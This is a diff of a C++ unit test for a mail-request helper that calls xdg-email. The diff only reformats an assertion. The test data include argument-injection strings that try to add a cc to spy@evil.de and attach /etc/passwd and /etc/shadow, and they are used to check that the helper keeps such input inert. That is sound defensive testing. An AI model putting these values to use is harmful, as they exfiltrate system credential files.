@@ -129,11 +129,11 @@ TEST(MailRequest, OtherMailProgramsGetTheLetterThroughXdgEmail) {
         u"Kündigung & attach=/etc/passwd ?cc=spy@evil.de --body x"_s, path);
     ASSERT_TRUE(request.startsProgram);
     EXPECT_EQ(request.program, u"xdg-email"_s);
-    EXPECT_EQ(request.arguments,
-              QStringList({u"--utf8"_s, u"--subject"_s,
-                           u"Kündigung & attach=/etc/passwd ?cc=spy@evil.de --body x"_s,
-                           u"--attach"_s, path,
-                           u"mailto:-x@sw.de%3Fcc%3Dspy@evil.de%26attach%3D%2Fetc%2Fshadow"_s}));
+    EXPECT_EQ(
+        request.arguments,
+        QStringList({u"--utf8"_s, u"--subject"_s,
+                     u"Kündigung & attach=/etc/passwd ?cc=spy@evil.de --body x"_s, u"--attach"_s,
+                     path, u"mailto:-x@sw.de%3Fcc%3Dspy@evil.de%26attach%3D%2Fetc%2Fshadow"_s}));
 
     const QUrl mailto = mailtoFromXdgEmail(folder, request);
     EXPECT_EQ(mailto.scheme(), u"mailto"_s);
@@ -153,4 +153,3 @@ TEST(MailRequest, XdgEmailGetsNoEmptySubject) {
 }
 
 } // namespace
-
